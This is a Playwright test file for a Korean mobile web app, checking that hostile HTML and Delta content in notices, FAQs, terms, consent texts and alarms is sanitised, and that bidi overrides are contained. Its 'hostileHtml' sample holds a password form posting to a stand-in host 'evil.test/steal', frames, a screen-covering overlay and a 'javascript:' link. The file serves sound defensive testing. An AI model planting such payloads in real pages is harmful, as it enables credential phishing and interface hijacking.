// Content from outside in Chromium, as an attacker would send it and a member would meet it:
// hostile notices, FAQ answers, terms, consent texts and alarms (each seen only by this test's
// member), the customer-centre call, and the end of the app in a browser window.
import { describe, expect, test } from 'vitest';
import type { BrowserContext, Locator, Page } from 'playwright-core';
import { ports, appOrigin } from '../devserver/ports.ts';
import { button, control, homeScreen, openAsMember, openFromMenu, openHome, settled } from './homeSteps.ts';
import { newPhone, screenshot, topPage } from './support.ts';

/**
 * An ordinary http address, the one link in the hostile texts that must stay usable. The tests
 * compare the opened window's address with it.
 */
const outsidePage = `http://localhost:${ports.main}/api/v1/cars`;

/** Every trick of the raw HTML at once: a style sheet, an overlay, a form, frames, links of every kind. */
const hostileHtml = `
<style>.vt-page{display:none!important}</style>
<div style="position:fixed;inset:0;z-index:2147483647;background:rgb(255,0,0)">덮개</div>
<form action="https://evil.test/steal" method="post"><input type="password" name="pw" placeholder="비밀번호"><button type="submit">보내기</button></form>
<iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e">
<p id="app" class="vt-modal" data-screen="home">
  <a href="sms:01000000000">문자 보내기</a> <a href="//evil.test/x">다른 곳</a> <a href="next.html">상대 주소</a>
  <a href="javascript:alert(1)">스크립트</a> <a href="${outsidePage}" target="_self">도움말</a>
</p>`;

/** What is left in the shown HTML that should not be there, as selectors with their counts. */
const leftovers = (body: Locator) =>
  body.evaluate((element) =>
    ['form', 'input', 'button', 'style', 'iframe', 'object', 'embed', '[style]', '[id]', '[class]', '[data-screen]']
      .map((selector) => `${selector}:${element.querySelectorAll(selector).length}`)
      .filter((entry) => !entry.endsWith(':0')),
  );

/** The element a tap at the centre of the app bar reaches: the app's own, never a cover from outside. */
const appBarReached = (page: Page) =>
  page.evaluate(() => {
    // The topmost element at this point of the viewport, or null outside it. The ancestor test
    // finds a cover still inside one of the three content bodies; the red background finds the
    // overlay of `hostileHtml` even if it ended up elsewhere in the document.
    const hit = document.elementFromPoint(187, 28);
    return hit !== null && hit.closest('.vt-html-body, [data-stipulation-body], .vt-expand-body') === null && getComputedStyle(hit).backgroundColor !== 'rgb(255, 0, 0)';
  });

/**
 * Checks a body that was filled with `hostileHtml`; the caller must have opened its screen
 * already. It looks at the body itself and also at the app around it, since a style or overlay
 * could do its work outside the body.
 */
async function expectSanitised(page: Page, body: Locator): Promise<void> {
  // "도움말" is the last link of the HTML, so once it is there the rest has been rendered too and the
  // counts below mean something.
  await body.getByText('도움말').waitFor();
  expect(await leftovers(body)).toEqual([]);
  // The links stand in document order: sms, "//" address, relative address, javascript, web
  // address. The first four keep their element and text but have no href, which getAttribute
  // reports as null.
  expect(await body.locator('a').evaluateAll((links) => links.map((link) => link.getAttribute('href')))).toEqual([null, null, null, null, outsidePage]);
  expect(await appBarReached(page)).toBe(true);
  // The style sheet in the HTML hides `.vt-page`; had it taken effect, the top page would not be
  // visible.
  expect(await topPage(page).isVisible()).toBe(true);
}

/** Counts the windows the app opens from now on, with their addresses. */
function openedWindows(context: BrowserContext): Promise<string>[] {
  // The array is returned at once and grows with each new window, so call this before the tap that
  // opens one. Its length counts windows immediately, while each entry resolves to the address
  // only after that window has loaded.
  const opened: Promise<string>[] = [];
  context.on('page', (popup) => opened.push(popup.waitForLoadState().then(() => popup.url())));
  return opened;
}

describe('outside HTML', () => {
  test('a hostile notice: form, styles and frames gone, odd links inert, a web link opens outside while the app stays', async () => {
    const { context, page, member } = await openAsMember();
    // The content is bound to this member's login id, so tests running beside this one do not see
    // it. The title starts with U+202E, the right-to-left override, for the direction check
    // further down.
    await control.content({ lgnId: member.lgnId, kind: 'notice', sj: '\u202E보안 점검 안내', cn: hostileHtml });
    await openFromMenu(page, '공지사항');
    await page.locator('[data-screen="notice"] [data-notice]').first().click();
    const detail = page.locator('[data-screen="noticeDetail"]');
    const body = detail.locator('.vt-html-body');
    await expectSanitised(page, body);
    await settled(page);
    await screenshot(page, 'outside-notice');
    // `dir="auto"` with `unicode-bidi: isolate` keeps the override inside the title, so it cannot
    // reorder the text around it. The text search matches substrings and therefore finds the title
    // despite the leading character.
    expect(await detail.getByText('보안 점검 안내').evaluate((title) => [title.getAttribute('dir'), getComputedStyle(title).unicodeBidi])).toEqual(['auto', 'isolate']);

    const opened = openedWindows(context);
    const appUrl = page.url();
    // The inert links are tapped before the web link. If one of them opened a window, that window
    // would come first in `opened`, and the address check on `opened[0]` would fail.
    for (const inert of ['문자 보내기', '다른 곳', '상대 주소', '스크립트']) await body.getByText(inert).tap();
    await body.getByText('도움말').tap();
    await expect.poll(() => opened.length).toBe(1);
    expect(await opened[0]).toBe(outsidePage);
    expect(page.url()).toBe(appUrl);
    // Going back to the list shows that the app kept its own navigation stack and still takes
    // input after the other window opened.
    await detail.getByRole('button', { name: '뒤로' }).tap();
    await page.locator('[data-screen="notice"]').waitFor();
  });

  // Each row gives a name for the title and a function that stores the hostile HTML for the
  // member, walks to the screen showing it and returns the body's locator. The shared test body
  // then runs the same checks on all of them. A new place that shows outside HTML can be added as
  // another row.
  test.each<[string, (page: Page, lgnId: string) => Promise<Locator>]>([
    ['an FAQ answer', async (page, lgnId) => {
      // The content goes in before the screen is opened, so the screen finds it when it loads. The
      // category given here is also the name of the tab clicked below.
      await control.content({ lgnId, kind: 'faq', category: '보안', sj: '안전한가요?', cn: hostileHtml });
      await openFromMenu(page, '자주하는 질문');
      await page.getByRole('tab', { name: '보안' }).click();
      await page.getByRole('button', { name: '안전한가요?' }).click();
      return page.locator('[data-screen="faq"] .vt-expand-body');
    }],
    ['a terms document', async (page, lgnId) => {
      await control.content({ lgnId, kind: 'stipulation', stplatNm: '이용약관', cn: hostileHtml });
      await openFromMenu(page, '앱 설정');
      await page.getByRole('button', { name: /이용약관/ }).first().click();
      return page.locator('[data-screen="stipulation"] [data-stipulation-body]');
    }],
    ['the installation request\'s consent text', async (page, lgnId) => {
      await control.content({ lgnId, kind: 'stipulation', stplatNm: '개인정보 수집 및 이용 동의 (설치 문의)', cn: hostileHtml });
      await openFromMenu(page, '설치문의');
      return page.locator('[data-consent-text] .vt-html-body');
    }],
  ])('%s is shown with the same sanitising', async (_, open) => {
    const { page, member } = await openAsMember();
    await expectSanitised(page, await open(page, member.lgnId));
  });

  test('alarms: a hostile Delta document keeps only its allowed parts; a body that is no document shows as text', async () => {
    const { context, page, member } = await openAsMember();
    // A Delta document is a list of inserts, each a text or an embed with optional attributes, and
    // ends with a line break. The list mixes a web link with refused link kinds, colours, a
    // direction, a video and markup written as plain text.
    const operations = [
      { insert: '안내', attributes: { bold: true, color: 'red', background: '#f00', direction: 'rtl' } },
      { insert: ' 문자', attributes: { link: 'sms:01000000000' } },
      { insert: ' 다른 곳', attributes: { link: '//evil.test/x' } },
      { insert: { video: 'https://evil.test/v' } },
      { insert: ' <style>.vt-page{display:none}</style><form><input></form>' },
      { insert: ' 도움말', attributes: { link: outsidePage } },
      { insert: '\n' },
    ];
    await control.alarm({ lgnId: member.lgnId, sj: '서식 있는 알림', cn: JSON.stringify(operations) });
    // This body is not JSON, so it can only be shown as text, and its `<b>` must appear as typed
    // characters.
    await control.alarm({ lgnId: member.lgnId, sj: '글자만 있는 알림', cn: '점검이 끝났습니다. <b>감사합니다</b>' });
    await button(page, '알림').click();
    const inbox = page.locator('[data-screen="alarm"]');
    await inbox.getByText('서식 있는 알림').click();
    const body = page.locator('[data-alarm-body] .vt-html-body');
    await body.getByText('도움말').waitFor();
    // The `[style]` selector among the leftovers also covers the colour, background and direction
    // attributes, which must not come back as inline styles.
    expect(await leftovers(body)).toEqual([]);
    // The markup was inserted as text, so it must stay readable as characters instead of becoming
    // elements.
    expect(await body.innerText()).toContain('<style>');
    // Unlike the HTML bodies, which keep refused links as elements without an href, the Delta body
    // makes no link element for them, so the list holds one address and no nulls.
    expect(await body.locator('a').evaluateAll((links) => links.map((link) => link.getAttribute('href')))).toEqual([outsidePage]);
    const opened = openedWindows(context);
    await body.getByText('문자').tap();
    await body.getByText('도움말').tap();
    await expect.poll(() => opened.length).toBe(1);
    expect(await opened[0]).toBe(outsidePage);

    await page.getByRole('button', { name: '뒤로' }).click();
    await inbox.getByText('글자만 있는 알림').click();
    await page.locator('[data-alarm-body]').getByText('점검이 끝났습니다. <b>감사합니다</b>').waitFor();
    await screenshot(page, 'outside-alarm-plain-text');
  });

  test('an alarm with an unreadable registration time neither fails the start nor the inbox', async () => {
    // Seen by every device, and skipped by each: it cannot be placed after a first start.
    await control.alarm({ sj: '시각을 읽을 수 없는 알림', regDt: 'not-a-date' });
    // The alarm is stored before the app starts, so both the start and the inbox have to cope with
    // it. The empty-inbox text below shows that the entry was left out and that loading did not
    // fail.
    const { page } = await openHome();
    await button(page, '알림').click();
    await page.locator('[data-screen="alarm"]').getByText('알림이 존재하지 않습니다.').waitFor();
  });
});

describe('outside text', () => {
  test('a member name holding U+202E cannot move the " 님" after it', async () => {
    const { page } = await openAsMember({ nm: '\u202E김볼트' });
    await button(page, '메뉴').click();
    const name = page.locator('[data-screen="navMenu"] bdi');
    await name.waitFor();
    // The " 님" is a bare text node behind the bdi element and has no box of its own to ask for, so
    // a range around it supplies the rectangle.
    const [nameRight, suffixLeft] = await name.evaluate((bdi) => {
      const suffix = document.createRange();
      suffix.selectNode(bdi.nextSibling!);
      return [bdi.getBoundingClientRect().right, suffix.getBoundingClientRect().left];
    });
    // With the name isolated, the suffix begins where the name ends; an override that leaked out
    // would draw it further left. One pixel of slack absorbs fractions: a name ending at 120.4
    // allows a suffix from 119.4.
    expect(suffixLeft).toBeGreaterThanOrEqual(nameRight - 1);
    // The character stays in the text; only its effect on the neighbouring text is contained.
    expect(await name.evaluate((bdi) => bdi.parentElement!.textContent)).toBe('\u202E김볼트 님');
  });
});

describe('leaving the app\'s window', () => {
  test('"콜센터 연결" hands the number over without navigating the app, whose menu still answers', async () => {
    const { page } = await openHome();
    const appUrl = page.url();
    // The launcher's call to open a window of its own is the sign that the number has been handed over.
    await page.evaluate(() => {
      const open = window.open;
      window.open = (...args) => {
        document.documentElement.dataset.launched = String(args[0]);
        return open.apply(window, args);
      };
    });
    await openFromMenu(page, '콜센터 연결');
    await page.locator('html[data-launched^="tel:"]').waitFor({ state: 'attached' });
    expect(page.url()).toBe(appUrl);
    await page.locator('[data-screen="navMenu"]').getByRole('button', { name: '공지사항' }).tap();
    await page.locator('[data-screen="notice"] [data-notice]').first().waitFor();
  });

  test('ending the app in a tab it may not close shows the closed page, whose button starts it again', async () => {
    const { page } = await openHome();
    // The first step back only brings up the notice. The test waits for that notice before
    // stepping back again, so that the second step counts as the confirmation.
    await page.goBack();
    await page.getByText('다시 누르시면 앱이 종료됩니다.').waitFor();
    await page.goBack();
    await page.getByText('앱이 종료되었습니다.').waitFor();
    await settled(page);
    await screenshot(page, 'outside-closed-page');
    // The closed page carries the exit status as an attribute of the root element, hence the
    // string '0' and not a number.
    expect(await page.evaluate(() => document.documentElement.getAttribute('data-exit-status'))).toBe('0');
    await button(page, '다시 시작하기').tap();
    await homeScreen(page).waitFor();
  });

  test('ending the app in a window a script opened closes that window', async () => {
    const { context, page } = await newPhone();
    // The wait for the new window has to begin before window.open runs, or its event could be
    // missed; Promise.all starts both in that order.
    const [popup] = await Promise.all([context.waitForEvent('page'), page.evaluate((origin) => void window.open(origin, '_blank'), appOrigin)]);
    await button(popup, '허용안함').click();
    await popup.locator('[data-screen="onboarding"]').waitFor();
    // From the tour a single step back is enough to end the app. The window may vanish while
    // goBack is still waiting for it, which rejects the call, so the rejection is ignored and the
    // poll on isClosed decides.
    await popup.goBack().catch(() => undefined);
    await expect.poll(() => popup.isClosed()).toBe(true);
  });
});
